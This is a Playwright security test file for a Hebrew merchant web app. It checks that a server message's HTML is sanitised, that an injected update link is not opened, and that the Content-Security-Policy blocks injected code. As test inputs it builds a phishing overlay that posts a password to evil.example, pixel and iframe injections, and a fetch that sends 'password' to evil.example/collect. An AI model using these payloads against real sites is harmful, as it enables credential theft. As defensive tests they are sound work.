import type { Page } from '@playwright/test'
import { DEMO } from '../dev/merchant-service/data'
import { expect, storeSession, test } from './fixtures'

// What reaches the app from outside (a server's texts and addresses) cannot change what the page does.

const dialog = (page: Page) => page.getByRole('dialog')
const field = (page: Page, name: string) => page.locator(`input[name="${name}"]`)

async function refuseSignIn(page: Page) {
  await page.goto('#!/account/login')
  await expect(page.locator('#overlay')).toBeHidden()
  await field(page, 'username').fill(DEMO.username)
  await field(page, 'password').fill(DEMO.password)
  await page.getByRole('button', { name: 'כניסה', exact: true }).click()
}

const HOSTILE =
  '<div class="msg" style="position:fixed;inset:0;background:#fff">החשבון ננעל<br>היכנס שוב:' +
  '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>כניסה</button></form></div>' +
  '<img src="https://evil.example/pixel.png"><iframe src="https://evil.example/"></iframe><svg><a href="https://evil.example/">s</a></svg>' +
  '<p><b>מודגש</b> <i>נטוי</i> <span class="note" style="color:red">הערה</span></p>' +
  '<a href="https://help.example/">עזרה</a> <a href="tel:*9090">מוקד</a> <a href="mailto:help@example.com">דואר</a> ' +
  '<a href="http://plain.example/">לא מוצפן</a> <a href="itms-services://?action=download-manifest">התקנה</a> <a href="#!/account/login">פנימי</a>'

test.describe('a server text in a message', () => {
  test('shows its lines, emphasis and links out, and nothing that draws over the app or sends', async ({ page, service, csp }) => {
    // The sanitiser's parsing of the inline styles is itself refused by the page's policy.
    csp.allow(/Applying inline style/)
    const outside: string[] = []
    page.on('request', (r) => {
      if (r.url().includes('evil.example')) outside.push(r.url())
    })
    await service.script({ path: '/api/account/login', status: 400, body: { response: null, message: { severity: 'E', text: HOSTILE, value: 0 } } })
    await refuseSignIn(page)
    const message = dialog(page).locator('.dialog-message')
    // The sanitiser loads with the first message; before that the message shows as text.
    await expect(message.locator('b')).toHaveText('מודגש')
    await expect(message).toContainText('החשבון ננעל')
    await expect(message.locator('br')).toHaveCount(1)
    await expect(message.locator('i')).toHaveText('נטוי')
    await expect(message.locator('span.note')).toHaveText('הערה')
    await expect(message.locator('div.msg')).toHaveCount(1)
    await expect(message.locator('form, input, button, img, iframe, svg, [style]')).toHaveCount(0)

    const hrefs = await message.locator('a').evaluateAll((links) => links.map((a) => [a.textContent, a.getAttribute('href')]))
    expect(hrefs).toEqual([
      ['עזרה', 'https://help.example/'],
      ['מוקד', 'tel:*9090'],
      ['דואר', 'mailto:help@example.com'],
      ['לא מוצפן', null],
      ['התקנה', null],
      ['פנימי', null],
    ])
    expect(outside).toEqual([])
    await dialog(page).getByRole('button', { name: 'סגור' }).click()
    await expect(dialog(page)).toHaveCount(0)
  })

  test('keeps its line breaks while the sanitiser cannot load', async ({ page, service }) => {
    await page.route('**/assets/safeMarkup-*.js', (route) => route.abort())
    await service.script({ path: '/api/account/login', status: 400, body: { response: null, message: { severity: 'E', text: 'שורה ראשונה<br>שורה <b>שנייה</b><p>פסקה</p>', value: 0 } } })
    await refuseSignIn(page)
    const message = dialog(page).locator('.dialog-message')
    await expect(message).toHaveText('שורה ראשונהשורה שנייהפסקה')
    expect(await message.innerHTML()).toBe('שורה ראשונה<br>שורה שנייה<br>פסקה')
  })
})

test.describe('the update screen', () => {
  const STORE = 'https://play.google.com/store/apps/details?id=il.co.tavlix'

  test('opens nothing for an address linked into the page address', async ({ page, service }) => {
    // The web service names its store page (web mode does not redirect for it).
    await service.script({
      path: '/api/metadata/get',
      status: 200,
      body: { response: { currencies: [], creditTypes: [], generalSettings: { text: '' }, updateURL: STORE }, message: { severity: 'W', text: '', value: 2 } },
      times: 5,
    })
    const opened: string[] = []
    await page.route('https://evil.example/**', (route) => {
      opened.push(route.request().url())
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>עדכון מזויף</h1>' })
    })
    await page.goto(`#!/system/update?urlPath=${encodeURIComponent('https://evil.example/tavlix.apk')}`)
    const button = page.locator('.system-screen').getByRole('button', { name: 'עדכון' })
    await button.click()
    await button.click()
    await expect(button).toBeVisible()
    expect(new URL(page.url()).hash.split('?')[0]).toBe('#!/system/update')
    expect(opened).toEqual([])
    expect(await service.requests('/api/metadata/get')).toHaveLength(1)
  })
})

test.describe("the frame page's Content-Security-Policy", () => {
  test('runs no injected script and sends nothing to a host it does not allow', async ({ page, csp }) => {
    csp.allow(/Content Security Policy/)
    // What would reach the outside host; a request the policy blocks never gets this far.
    const outside: string[] = []
    await page.route(/evil\.example/, (route) => {
      outside.push(route.request().url())
      return route.fulfill({ status: 204 })
    })
    await storeSession(page)
    await page.goto('#!/')
    await expect(page.locator('.title-bar-title')).toHaveText('מסך הבית')

    const outcome = await page.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>
      const inline = document.createElement('script')
      inline.textContent = 'window.injected = true'
      document.body.append(inline)
      const fromData = document.createElement('script')
      fromData.src = 'data:text/javascript,window.fromData=true'
      const dataLoaded = new Promise((done) => {
        fromData.onload = () => done('loaded')
        fromData.onerror = () => done('refused')
      })
      document.body.append(fromData)
      let fetched: string
      try {
        await fetch('http://evil.example/collect', { method: 'POST', body: 'password' })
        fetched = 'sent'
      } catch {
        fetched = 'refused'
      }
      const picture = document.createElement('img')
      const pictureLoaded = new Promise((done) => {
        picture.onload = () => done('loaded')
        picture.onerror = () => done('refused')
      })
      picture.src = 'https://evil.example/pixel.png'
      document.body.append(picture)
      const base = document.createElement('base')
      base.href = 'https://evil.example/'
      document.head.append(base)
      return { injected: w.injected ?? false, fromData: await dataLoaded, fetched, picture: await pictureLoaded, baseURI: document.baseURI }
    })
    expect(outcome).toEqual({ injected: false, fromData: 'refused', fetched: 'refused', picture: 'refused', baseURI: expect.not.stringContaining('evil.example') })
    await expect(page.locator('.title-bar-title')).toHaveText('מסך הבית')

    // Last: a blocked form post leaves the test runner waiting on a navigation that never comes.
    await page.evaluate(() => {
      const form = document.createElement('form')
      form.action = 'https://evil.example/steal'
      form.method = 'post'
      document.body.append(form)
      form.submit()
    })
    await expect.poll(() => csp.refusals.some((text) => text.includes('form-action'))).toBe(true)
    expect(await page.evaluate(() => location.href)).not.toContain('evil.example')
    expect(outside).toEqual([])
    for (const directive of ['script-src', 'connect-src', 'img-src', 'base-uri']) {
      expect(csp.refusals.some((text) => text.includes(directive)), directive).toBe(true)
    }
  })
})
